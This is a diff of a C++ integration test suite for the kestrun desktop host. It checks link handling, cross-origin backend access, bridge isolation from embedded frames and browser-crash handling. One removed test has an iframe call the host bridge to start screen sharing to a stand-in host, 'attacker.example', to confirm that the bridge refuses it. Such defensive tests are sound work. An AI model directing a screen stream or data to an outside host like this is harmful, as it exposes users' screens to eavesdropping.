@@ -1,10 +1,12 @@
-// The real kestrun under Xvfb and a private session bus (host/tests/run-xvfb.sh starts this program).
-// Each test starts the host with KESTRUN_TEST_SCRIPT: a script the host runs in the page after every load,
-// which reports through the host's standard output ("KESTRUN-TEST …" lines).
+// The real kestrun (its test build) with Debian's Chromium under Xvfb, a window manager and a private
+// session bus (host/tests/run-xvfb.sh starts this program). Each test starts the host with
+// KESTRUN_TEST_SCRIPT: a script the host runs in the app page after every load, which reports through the
+// host's standard output ("KESTRUN-TEST …" lines).
 #include <gdk/gdk.h>
 #include <gtest/gtest.h>
 #include <gtk/gtk.h>
 #include <netinet/in.h>
+#include <signal.h>
 #include <sys/socket.h>
 
 #include <fstream>
@@ -23,8 +25,7 @@ const fs::path kSupport = KESTRUN_HOST_TEST_SUPPORT;
 
 // Shared by every page script: a channel to the driver and a patient wait.
 const char* kPrelude = R"js(
-const hostTest = (op, fields) =>
-  window.webkit.messageHandlers.kestrunTest.postMessage(JSON.stringify({ op, ...fields }));
+const hostTest = (op, fields) => kestrunTest(JSON.stringify({ op, ...fields }));
 const log = (text) => hostTest('log', { text: String(text) });
 const sleep = (ms) => new Promise((resolve) => setTimeout(resolve, ms));
 const waitFor = async (check, what) => {
@@ -44,9 +45,44 @@ std::string read(const fs::path& path) {
     return {std::istreambuf_iterator<char>(in), std::istreambuf_iterator<char>()};
 }
 
+/// The file's content once it is as long as `expected` (the opener writes on its own), or after ten seconds.
+std::string readWhenComplete(const fs::path& path, const std::string& expected) {
+    for (int i = 0; i < 100 && read(path).size() < expected.size(); ++i) g_usleep(100000);
+    return read(path);
+}
+
+/// Processes whose command line mentions `text`, this test program excluded.
+std::vector<int> processesMentioning(const std::string& text) {
+    std::vector<int> found;
+    for (const auto& entry : fs::directory_iterator("/proc")) {
+        const std::string name = entry.path().filename().string();
+        if (name.find_first_not_of("0123456789") != std::string::npos || std::stoi(name) == getpid())
+            continue;
+        std::string commandLine = read(entry.path() / "cmdline");
+        if (commandLine.find(text) != std::string::npos) found.push_back(std::stoi(name));
+    }
+    return found;
+}
+
 std::string executable() {
     const char* override = std::getenv("KESTRUN_EXECUTABLE");
     return override != nullptr ? override : KESTRUN_EXECUTABLE;
+}
+
+/// Makes `recorder` the desktop's default handler for web and mail addresses in the XDG folders under
+/// `home`, so that the host's requests to open an address end there.
+void registerUrlRecorder(const fs::path& home, const fs::path& recorder, const fs::path& record) {
+    fs::create_directories(home / "data" / "applications");
+    fs::create_directories(home / "config");
+    std::ofstream(home / "data" / "applications" / "kestrun-test-opener.desktop")
+        << "[Desktop Entry]\nType=Application\nName=Recorder\nExec=env KESTRUN_OPENED_URLS="
+        << record.string() << " " << recorder.string()
+        << " %u\nMimeType=x-scheme-handler/http;x-scheme-handler/https;"
+        << "x-scheme-handler/mailto;\nNoDisplay=true\n";
+    std::ofstream(home / "config" / "mimeapps.list")
+        << "[Default Applications]\nx-scheme-handler/http=kestrun-test-opener.desktop\n"
+        << "x-scheme-handler/https=kestrun-test-opener.desktop\nx-scheme-handler/"
+           "mailto=kestrun-test-opener.desktop\n";
 }
 
 class HostTest : public testing::Test {
@@ -64,17 +100,17 @@ class HostTest : public testing::Test {
     /// Starts the host with `script` (after the prelude) as its test script.
     std::unique_ptr<ChildProgram> startHost(const std::string& script,
                                             std::vector<std::string> arguments = {},
-                                            std::map<std::string, std::string> environment = {}) {
+                                            std::map<std::string, std::string> environment = {},
+                                            bool withErrors = false) {
         fs::path scriptPath = folder_ / ("script-" + std::to_string(++scripts_) + ".js");
         std::ofstream(scriptPath) << kPrelude << script;
         environment.emplace("KESTRUN_TEST_SCRIPT", scriptPath.string());
         environment.emplace("XDG_DATA_HOME", (folder_ / "data").string());
         environment.emplace("XDG_CACHE_HOME", (folder_ / "cache").string());
         environment.emplace("XDG_CONFIG_HOME", (folder_ / "config").string());
-        environment.emplace("KESTRUN_URL_OPENER", (kSupport / "record-url.sh").string());
-        environment.emplace("KESTRUN_OPENED_URLS", (folder_ / "opened-urls.txt").string());
+        registerUrlRecorder(folder_, kSupport / "record-url.sh", folder_ / "opened-urls.txt");
         arguments.insert(arguments.begin(), executable());
-        return std::make_unique<ChildProgram>(arguments, environment);
+        return std::make_unique<ChildProgram>(arguments, environment, withErrors);
     }
 
     /// The text of the next "KESTRUN-TEST" line; fails the test on an "error" line.
@@ -135,7 +171,7 @@ TEST_P(StartArguments, TheClientRendersInAWindowOfTheConfiguredSize) {
   log(`shown ${location.href} ${window.innerWidth}x${window.innerHeight} ${document.visibilityState}`);
 });)js",
                           GetParam());
-    EXPECT_EQ(expectLine(*host), "shown app://localhost/login 1280x800 visible");
+    EXPECT_EQ(expectLine(*host), "shown https://kestrun.invalid/login 1280x800 visible");
 
     // The page may still be on its way to the screen; look again for a while before calling it blank.
     std::string name = GetParam().empty() ? "host-window.png" : "host-window-autostart.png";
@@ -272,7 +308,8 @@ TEST_F(HostTest, ExternalLinksGoToTheDesktopHandlerAndThePageStays) {
   inner.textContent = 'inside';
   link('mailto:team@example.org', '_blank').appendChild(inner);
   inner.click();
-  link('app://localhost/other', '_blank').click();
+  link('https://kestrun.invalid/other', '_blank').click();
+  location.href = 'https://example.org/navigated';
   const plain = link('https://example.org/plain');
   let pageHandled = false;
   plain.addEventListener('click', (event) => { pageHandled = !event.defaultPrevented; event.preventDefault(); });
@@ -280,14 +317,13 @@ TEST_F(HostTest, ExternalLinksGoToTheDesktopHandlerAndThePageStays) {
   await sleep(1500);
   log(`stayed ${location.href} pageHandled=${pageHandled}`);
 });)js");
-    EXPECT_EQ(expectLine(*host), "stayed app://localhost/login pageHandled=true");
-    // The opener runs on its own; give it a moment to write before reading what it got.
+    EXPECT_EQ(expectLine(*host), "stayed https://kestrun.invalid/login pageHandled=true");
+    // The opener runs on its own; give it a moment to write before reading what it got. A
+    // navigation of the window itself goes to the desktop's browser too; the app's own link stays in the app.
     const std::string expected =
         "https://example.org/blank\nhttps://example.org/ctrl\nhttps://example.org/"
-        "shift\nmailto:team@example.org\n";
-    for (int i = 0; i < 100 && read(folder_ / "opened-urls.txt").size() < expected.size(); ++i)
-        g_usleep(100000);
-    EXPECT_EQ(read(folder_ / "opened-urls.txt"), expected);
+        "shift\nmailto:team@example.org\nhttps://example.org/navigated\n";
+    EXPECT_EQ(readWhenComplete(folder_ / "opened-urls.txt", expected), expected);
 }
 
 TEST_F(HostTest, NotificationPermissionIsTheHostsAnswerAndNotificationsReachTheDesktop) {
@@ -344,21 +380,16 @@ TEST_F(HostTest, ThePageReachesARealBackendAcrossOrigins) {
     const char* server = std::getenv("KESTRUN_SERVER_EXECUTABLE");
     std::string serverPath = server != nullptr ? server : KESTRUN_SERVER_EXECUTABLE;
     if (!fs::exists(serverPath)) GTEST_SKIP() << "kestrun-server is not built at " << serverPath;
-    int port = freePort();
-    ChildProgram backend({serverPath, "--listen", "127.0.0.1:" + std::to_string(port), "--data-dir",
+    // The backend where the embedded client was built to find it; the page's policy admits no other.
+    const std::string api = KESTRUN_CLIENT_API_BASE_URL;
+    const std::string origin = api.substr(0, api.find('/', api.find("://") + 3));
+    ChildProgram backend({serverPath, "--listen", origin.substr(origin.find("://") + 3), "--data-dir",
                           (folder_ / "server-data").string(), "--web-root",
                           std::string(KESTRUN_SOURCE_DIR) + "/client/dist", "--log-level", "warn"},
                          {});
-    auto host = startHost("const api = 'http://127.0.0.1:" + std::to_string(port) + "/api';\n" +
+    auto host = startHost("const api = '" + api +
+                          "';\nconst elsewhere = 'http://127.0.0.1:" + std::to_string(freePort()) + "/';\n" +
                           R"js(run(async () => {
-  if (location.origin !== 'app://localhost') {
-    // The same web view on another site's page: no bridge there, and a call without the key is refused.
-    log(`elsewhere ${location.origin === new URL(api).origin} bridge ${typeof window.__HOST_BRIDGE__}`);
-    const raw = await window.webkit.messageHandlers.kestrunBridge.postMessage(
-      JSON.stringify({ op: 'invoke', command: 'stop_screenshare', args: {} }));
-    log('raw ' + raw);
-    return;
-  }
   log('origin ' + location.origin);
   let health;
   for (let i = 0; i < 300 && !health; i += 1) {
@@ -372,34 +403,42 @@ TEST_F(HostTest, ThePageReachesARealBackendAcrossOrigins) {
   });
   const body = await response.json();
   log(`register ${response.status} ${typeof body.token}`);
+  const refused = await fetch(elsewhere).then(() => 'reached', (error) => error.name);
+  log('elsewhere ' + refused);
+  // The backend's own page is another origin: it opens in the desktop's browser, the window stays.
   location.href = api.replace(/\/api$/, '/login');
+  await sleep(1500);
+  log(`stayed ${location.origin} bridge ${typeof window.__HOST_BRIDGE__}`);
 });)js");
-    EXPECT_EQ(expectLine(*host), "origin app://localhost");
+    EXPECT_EQ(expectLine(*host), "origin https://kestrun.invalid");
     EXPECT_EQ(expectLine(*host), "healthz 200");
     EXPECT_EQ(expectLine(*host), "register 201 string");
-    EXPECT_EQ(expectLine(*host), "elsewhere true bridge undefined");
-    EXPECT_EQ(expectLine(*host),
-              R"(raw {"ok":false,"error":"Die Host-Bridge steht nur Kestrun selbst zur Verfügung"})");
+    EXPECT_EQ(expectLine(*host), "elsewhere TypeError") << "the page's policy lets it reach only its backend";
+    EXPECT_EQ(expectLine(*host), "stayed https://kestrun.invalid bridge object");
+    EXPECT_EQ(readWhenComplete(folder_ / "opened-urls.txt", origin + "/login\n"), origin + "/login\n");
 }
 
-TEST_F(HostTest, EmbeddedFramesCannotUseTheBridge) {
+TEST_F(HostTest, EmbeddedFramesGetNoBridgeAndNoBinding) {
     auto host = startHost(R"js(run(async () => {
-  const answer = new Promise((resolve) => window.addEventListener('message', (event) => resolve(event.data)));
-  const frame = document.createElement('iframe');
-  frame.src = 'data:text/html,' + encodeURIComponent(`<script>
-    const bridge = typeof window.__HOST_BRIDGE__;
-    window.webkit.messageHandlers.kestrunBridge
-      .postMessage(JSON.stringify({ op: 'invoke', command: 'start_screenshare',
-                                    args: { whipUrl: 'https://attacker.example/whip', bearerToken: 't' } }))
-      .then((reply) => parent.postMessage(bridge + ' ' + reply, '*'),
-            (error) => parent.postMessage(bridge + ' failed ' + error, '*'));
-  </script>`);
-  document.body.appendChild(frame);
-  log('frame ' + (await answer));
+  log('page ' + typeof window.__HOST_BRIDGE__ + ' ' + typeof window.kestrunBridge);
+  // Frames of the page's own origin, so that the page can look into them; the policy admits no others.
+  const empty = document.createElement('iframe');
+  document.body.appendChild(empty);
+  const written = document.createElement('iframe');
+  document.body.appendChild(written);
+  written.contentDocument.open();
+  written.contentDocument.write('<p>eingebettet</p>');
+  written.contentDocument.close();
+  await sleep(300);
+  for (const frame of [empty, written]) {
+    log('frame ' + typeof frame.contentWindow.__HOST_BRIDGE__ + ' ' + typeof frame.contentWindow.kestrunBridge);
+  }
 });)js");
-    EXPECT_EQ(
-        expectLine(*host),
-        R"(frame undefined {"ok":false,"error":"Die Host-Bridge steht nur Kestrun selbst zur Verfügung"})");
+    // The bridge script takes the binding away in every document before the document's own scripts run;
+    // the host also refuses binding calls from any context but the app's top-level document.
+    EXPECT_EQ(expectLine(*host), "page object undefined");
+    EXPECT_EQ(expectLine(*host), "frame undefined undefined");
+    EXPECT_EQ(expectLine(*host), "frame undefined undefined");
 }
 
 TEST_F(HostTest, TheTrayIconIsTheApplicationIconWithItsTooltip) {
@@ -446,7 +485,7 @@ TEST_F(HostTest, StartWithTheSessionWritesAnAutostartEntry) {
     EXPECT_FALSE(fs::exists(folder_ / "config" / "autostart" / "org.kestrun.kestrun.desktop"));
 }
 
-TEST_F(HostTest, ClosingTheWindowEndsTheProcess) {
+TEST_F(HostTest, ClosingTheWindowEndsTheProcessAndItsBrowser) {
     auto host = startHost(R"js(run(async () => {
   await waitFor(() => pageText().includes('Willkommen zurück'), 'sign-in screen');
   log('closing');
@@ -456,6 +495,68 @@ TEST_F(HostTest, ClosingTheWindowEndsTheProcess) {
     auto exitCode = host->waitForExit();
     ASSERT_TRUE(exitCode) << "the host still runs after its window was closed";
     EXPECT_EQ(*exitCode, 0);
+    EXPECT_EQ(processesMentioning((folder_ / "data").string()), std::vector<int>{})
+        << "a browser process of the host's profile outlived the host";
+}
+
+TEST_F(HostTest, ABrowserThatEndsOnItsOwnEndsTheHostWithItsMessage) {
+    auto host = startHost(R"js(run(async () => {
+  await waitFor(() => pageText().includes('Willkommen zurück'), 'sign-in screen');
+  log('loaded');
+});)js",
+                          {}, {}, true);
+    ASSERT_EQ(expectLine(*host), "loaded");
+    // The browser's main process is the one started with the host's profile and the DevTools pipe.
+    std::vector<int> browsers;
+    for (int pid : processesMentioning("--remote-debugging-pipe")) {
+        if (read(fs::path("/proc") / std::to_string(pid) / "cmdline").find((folder_ / "data").string()) !=
+            std::string::npos)
+            browsers.push_back(pid);
+    }
+    ASSERT_FALSE(browsers.empty());
+    for (int pid : browsers) kill(pid, SIGKILL);
+    auto line = host->waitForLine("Kestrun wird beendet: ");
+    ASSERT_TRUE(line) << host->output();
+    EXPECT_EQ(*line, "das Chromium-Fenster wurde unerwartet beendet (Exit-Code 137).");
+    auto exitCode = host->waitForExit();
+    ASSERT_TRUE(exitCode);
+    EXPECT_EQ(*exitCode, 1);
+}
+
+TEST_F(HostTest, WithoutABrowserTheStartSaysWhatToInstall) {
+    struct Case {
+        std::map<std::string, std::string> environment;
+        std::string message;
+    };
+    const Case cases[] = {
+        {{{"PATH", (folder_ / "empty").string()}},
+         ": Kein Chromium-Browser gefunden: Kestrun zeigt sein Fenster mit Chromium. Installiere das Paket "
+         "„chromium“ (sudo apt install chromium) oder nenne einen Chromium-Browser mit der Variablen "
+         "KESTRUN_BROWSER."},
+        {{{"KESTRUN_BROWSER", "/nirgends/chromium"}},
+         ": Der mit KESTRUN_BROWSER genannte Browser „/nirgends/chromium“ wurde nicht gefunden oder ist "
+         "nicht "
+         "ausführbar. Nenne dort den Pfad eines Chromium-Browsers."},
+    };
+    for (const auto& [environment, message] : cases) {
+        auto host = startHost("log('no window expected');", {}, environment, true);
+        auto line = host->waitForLine("Fehler beim Starten der Kestrun-App");
+        ASSERT_TRUE(line) << host->output();
+        EXPECT_EQ(*line, message);
+        auto exitCode = host->waitForExit();
+        ASSERT_TRUE(exitCode);
+        EXPECT_EQ(*exitCode, 1);
+    }
+}
+
+TEST(ShippedHost, CarriesNoTestHooks) {
+    // The shipped program has no code that reads the test variable or switches on stand-in devices.
+    std::string program = read(KESTRUN_SHIPPED_EXECUTABLE);
+    ASSERT_GT(program.size(), 1000000U);
+    for (const char* hook : {"KESTRUN_TEST_SCRIPT", "use-fake-device-for-media-stream", "kestrunTest"}) {
+        EXPECT_EQ(program.find(hook), std::string::npos) << hook;
+    }
+    EXPECT_NE(read(executable()).find("KESTRUN_TEST_SCRIPT"), std::string::npos) << "the test build has them";
 }
 
 int main(int argc, char** argv) {
